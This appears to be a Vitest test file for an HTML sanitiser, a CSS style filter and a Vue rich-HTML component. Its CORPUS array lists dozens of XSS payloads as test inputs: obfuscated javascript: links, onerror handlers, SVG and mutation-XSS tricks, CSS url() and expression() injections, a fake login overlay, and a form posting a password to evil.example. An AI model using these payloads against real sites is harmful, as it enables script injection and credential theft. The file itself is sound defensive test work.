/*
 * Checks the HTML sanitiser and its style filter, the renaming of handler attributes, and the
 * component that draws the result. A corpus of hostile markup is judged by `dangers`, which parses
 * the output again with the browser's parser and lists what could still run or load. Other tests
 * demand that harmless markup comes back character for character, so both too little and too much
 * filtering fail.
 */
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { sanitizeHtml, withoutHandlerAttributes } from './sanitize'
import { safeStyle } from './safeStyle'
import RichHtml from './RichHtml.vue'

/**
 * The scheme is matched at the start of the address, so relative and protocol-relative ones fail
 * as well. Of the data addresses only the named bitmap types pass, which leaves out SVG.
 */
const SAFE_URL = /^(?:https?:\/\/|mailto:|tel:|data:image\/(?:png|jpe?g|gif|webp|bmp);base64,)/i
/** What no kept style may hold: loading, running, or leaving the text's own box. */
const UNSAFE_STYLE = /url\(|expression|var\(|javascript:|behavior|binding|position|z-index|inset|top|width|height|display|opacity|transform|content|@import|\\/i
/**
 * Upper case, as HTML elements report their `tagName`. SVG and MathML elements keep their own
 * case, which is why the lookup converts the name first.
 */
const DROPPED_TAGS = ['SCRIPT', 'STYLE', 'IFRAME', 'FRAME', 'OBJECT', 'EMBED', 'FORM', 'INPUT', 'BUTTON', 'SVG', 'MATH', 'LINK', 'META', 'BASE', 'TEXTAREA', 'SELECT']

/** Every element and attribute of the output that could run or load anything. */
function dangers(html: string): string[] {
  // A template's content is inert: markup parsed into it runs no script and loads no picture while
  // it is examined.
  const t = document.createElement('template')
  t.innerHTML = html
  const found: string[] = []
  for (const el of t.content.querySelectorAll('*')) {
    if (DROPPED_TAGS.includes(el.tagName.toUpperCase())) found.push(`<${el.tagName}>`)
    for (const a of el.attributes) {
      // The words match anywhere in the value, so `margin-top` or `line-height` would be reported
      // too. A corpus entry that is to keep a style must do without such properties.
      if (a.name === 'style' && UNSAFE_STYLE.test(a.value)) found.push(`${el.tagName}[style=${a.value}]`)
      // A colon in the name marks a prefixed attribute such as `xlink:href`, reported whatever its
      // value.
      if (/^on/i.test(a.name) || a.name === 'srcdoc' || a.name === 'formaction' || a.name.includes(':')) found.push(`${el.tagName}[${a.name}]`)
      if (['href', 'src', 'action', 'background', 'poster', 'xlink:href'].includes(a.name) && !SAFE_URL.test(a.value)) found.push(`${el.tagName}[${a.name}=${a.value}]`)
    }
  }
  return found
}

const CORPUS: [string, string][] = [
  ['script tag', '<p>a</p><script>alert(1)</script>'],
  ['script with odd case and src', '<ScRiPt SRC=//evil.example/x.js></sCrIpT>'],
  ['unclosed script', '<script>alert(1)'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror on a safe picture', '<img src="https://a.example/p.png" onerror="alert(1)">'],
  ['body onload', '<body onload=alert(1)>'],
  ['event handler with odd case', '<p OnClIcK="alert(1)">x</p>'],
  ['details ontoggle', '<details open ontoggle=alert(1)>'],
  ['javascript link', '<a href="javascript:alert(1)">x</a>'],
  ['javascript link in capitals', '<a href="JAVASCRIPT:alert(1)">x</a>'],
  ['javascript link with entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
  ['javascript link with hex entities', '<a href="&#x6A;avascript&#x3A;alert(1)">x</a>'],
  ['javascript link split by a tab', '<a href="java\tscript:alert(1)">x</a>'],
  ['javascript link split by a newline entity', '<a href="jav&#x0A;ascript:alert(1)">x</a>'],
  ['javascript link after spaces and controls', '<a href=" \u0001 javascript:alert(1)">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data html picture', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['svg picture data', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['javascript picture', '<img src="javascript:alert(1)">'],
  ['style attribute with expression', '<p style="width: expression(alert(1))">x</p>'],
  ['style attribute with url', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['style block', '<style>@import "https://evil.example/x.css"; p{color:red}</style><p>x</p>'],
  ['svg onload', '<svg onload=alert(1)><circle r="1"/></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['math link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['javascript frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['form with action', '<form action="https://evil.example"><input name="pwd"><button>go</button></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['object', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['base href', '<base href="javascript:alert(1)//">'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['mutation through a comment', '<!--><img src=x onerror=alert(1)>-->'],
  ['template', '<template><script>alert(1)</script></template>'],
  ['protocol-relative picture', '<img src="//evil.example/p.png">'],
  ['data attribute', '<p data-bind="alert(1)">x</p>'],
  ['full-screen overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">假的登录框</div>'],
  ['overlay hidden among kept styles', '<p style="color:red; position : fixed ;inset:0;font-size:14px">x</p>'],
  ['url(javascript:) in a colour', '<span style="background-color:url(javascript:alert(1))">x</span>'],
  ['url() in a kept property', '<span style="background-color: red; background-image: url(https://evil.example/t.gif)">x</span>'],
  ['expression() in a kept property', '<p style="color: expression(alert(1))">x</p>'],
  ['escaped url in a kept property', '<p style="color: \\75 rl(javascript:alert(1))">x</p>'],
  ['var() in a size', '<p style="font-size: var(--x)">x</p>'],
  ['behavior and binding', '<p style="behavior: url(x.htc); -moz-binding: url(x.xml#y)">x</p>'],
  ['comment splitting a word', '<p style="color: red/**/;background-color: exp/**/ression(alert(1))">x</p>'],
  ['a font outside the list', '<p style="font-family: url(x), Arial">x</p>'],
  ['a check list with a foreign value', '<ul data-checked="javascript:alert(1)"><li>x</li></ul>'],
]

describe('sanitizeHtml', () => {
  it.each(CORPUS)('%s', (_name, html) => {
    const out = sanitizeHtml(html)
    expect(dangers(out)).toEqual([])
    // `dangers` sees only parsed elements. This looks at the raw text as well, where a script tag
    // could sit inside a comment or an attribute value.
    expect(out).not.toMatch(/alert\(1\)<\/script>|<script/i)
  })

  it('keeps text, lists, tables, safe links and pictures as they stand', () => {
    const html =
      '<h1>标题</h1><p><b>粗</b><i>斜</i><u>下</u><s>删</s><sub>1</sub><sup>2</sup><br></p>' +
      '<ol><li>一</li></ol><ul><li>二</li></ul>' +
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>' +
      '<p align="center" dir="rtl"><a href="https://a.example/x">链接</a><a href="mailto:a@b.cn">信</a><a href="tel:10086">电</a></p>' +
      '<hr><img src="https://a.example/p.png" alt="图像" width="100%"><img src="data:image/png;base64,iVBORw0KGgo=">'
    // Strict equality works because the sample is already written the way a browser serialises
    // HTML: double quotes, lower-case names, `<br>` without a slash.
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('keeps the styles of text and spacing, and a check list', () => {
    const html =
      '<p style="text-align: center; line-height: 2; letter-spacing: 2em; margin-top: 20px; margin-bottom: 20px; margin-left: 4em">段</p>' +
      '<p style="padding-top: 0; padding-bottom: 8px; padding-left: 1.5rem"><span style="font-family: Pacifico; font-size: 24px; color: #2371FE; background-color: #c3cfe2">字</span>' +
      '<span style="color: rgb(35, 113, 254); background-color: rgba(0, 0, 0, 0.5)">色</span><span style="color: red; font-family: &quot;Microsoft YaHei&quot;, sans-serif">名</span>' +
      '<span style="text-decoration: underline line-through; font-weight: 700; font-style: italic">饰</span></p>' +
      '<ul data-checked="false"><li>待办</li></ul>'
    // The styles are spelled as `safeStyle` joins them, with a space after the colon, `; ` between
    // declarations and no semicolon at the end. Quotes inside the attribute are written as
    // `&quot;`, again to match the serialised form.
    expect(sanitizeHtml(html)).toBe(html)
  })

  // `24px 1px` fails because a form must match the whole value, and `-999px` because vertical
  // margins take unsigned lengths only. One unlisted font rejects the entire family list, and the
  // `margin` shorthand has no form at all. In `COLOR: Red` just the property is lower-cased. `;;:`
  // yields two pieces without a colon and one with an empty property, so nothing is kept.
  it.each([
    ['only the unsafe declaration goes', 'color: red; position: fixed; font-size: 14px', 'color: red; font-size: 14px'],
    ['a value matched whole', 'font-size: 24px 1px', ''],
    ['a negative margin', 'margin-top: -999px', ''],
    ['a font not in the list', 'font-family: Pacifico, Evil', ''],
    ['the shorthand margin', 'margin: 0 0 0 40px', ''],
    ['important', 'color: red !important', ''],
    ['property case', 'COLOR: Red', 'color: Red'],
    ['no declarations', ';;:', ''],
  ])('style filter: %s', (_n, style, kept) => {
    expect(safeStyle(style)).toBe(kept)
  })

  it('drops a link that is not http, https, mailto or tel but keeps its text', () => {
    expect(sanitizeHtml('<a href="ftp://a.example/x">下载</a>')).toBe('<a>下载</a>')
    // An address within the site has no scheme and is dropped like a foreign one; the element
    // stays, without its `href`.
    expect(sanitizeHtml('<a href="/pages/x">站内</a>')).toBe('<a>站内</a>')
  })

  // Values that are not strings must give empty text rather than throw or be turned into a string
  // such as "42".
  it.each([null, undefined, 42, ''])('answers empty text for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('withoutHandlerAttributes', () => {
  /** The attribute names the browser's parser gives the markup's elements. */
  function attributeNames(html: string): string[] {
    // The browser's parser is the judge here, so the function's own reading of the markup has to
    // agree with how attributes are really split.
    const t = document.createElement('template')
    t.innerHTML = html
    return [...t.content.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name))
  }

  // A slash, a newline or a closing quote can each end one attribute and let the next begin. The
  // rule goes by the first two letters, so `one` is renamed too, while `data-on` is left alone. A
  // `>` inside quotes does not end the tag, and what looks like a tag in a comment or a style
  // block adds no attribute names.
  it.each([
    ['<img src=x onerror=alert(1)>', ['src', 'x-onerror']],
    ['<p title="a>b" OnClick=\'x()\'>t</p>', ['title', 'x-onclick']],
    ['<img/src="x"/onerror="y">', ['src', 'x-onerror']],
    ['<div\nonmouseover\n=\n"x"  style=color:red>', ['x-onmouseover', 'style']],
    ['<a href=\'https://a.example/?q=">\'onfocus=x>', ['href', 'x-onfocus']],
    ['<p one="1" data-on="x">on=1 <b>onclick=x</b></p>', ['x-one', 'data-on']],
    ['<!-- <img onerror=x> --><i onclick=y>', ['x-onclick']],
    ['<style>p{a:"<i onclick=x>"}</style><b onload=x>', ['x-onload']],
  ])('renames every handler the parser would set in %j', (html, names) => {
    const out = withoutHandlerAttributes(html)
    expect(attributeNames(out)).toEqual(names)
    // Taking out each `x-` that stands before `on` must give back the input, so nothing else in
    // the markup was altered.
    expect(out.replace(/x-(?=on)/gi, '')).toBe(html)
  })

  it('leaves markup without handlers as it is', () => {
    // The bare `<` in `1 < 2` and the slash in `<br/>` would both change if the markup were parsed
    // and serialised again, so this also requires that the text itself is left untouched.
    const html = '<p style="color: red">a &lt; b</p><a href="https://a.example">x</a> 1 < 2 <br/>'
    expect(withoutHandlerAttributes(html)).toBe(html)
  })
})

describe('RichHtml', () => {
  it('draws the sanitised HTML only', () => {
    const w = mount(RichHtml, { props: { html: '<p>好</p><img src=x onerror=alert(1)><script>alert(2)</script>' } })
    expect(w.html()).not.toContain('onerror')
    // The picture goes as a whole, whereas a link with a refused address loses just the address.
    expect(w.find('.rich-html').element.innerHTML).toBe('<p>好</p>')
  })

  it('with lazy pictures, each kept picture loads lazily and an unsafe one is still dropped', () => {
    // The word `img` also stands in the plain text, so adding the lazy attribute must affect
    // elements only and leave that text as it is.
    const html = '<p><img src="https://a.example/x.png" alt="海报"></p><img src="javascript:alert(1)"><p>img <b>不变</b></p>'
    const w = mount(RichHtml, { props: { html, lazyImages: true } })
    const pictures = w.findAll('img')
    // A list of exactly one picture shows both that the https one gained `loading` and that the
    // javascript one is gone.
    expect(pictures.map((i) => [i.attributes('loading'), i.attributes('src')])).toEqual([['lazy', 'https://a.example/x.png']])
    expect(w.text()).toBe('img 不变')
  })
})
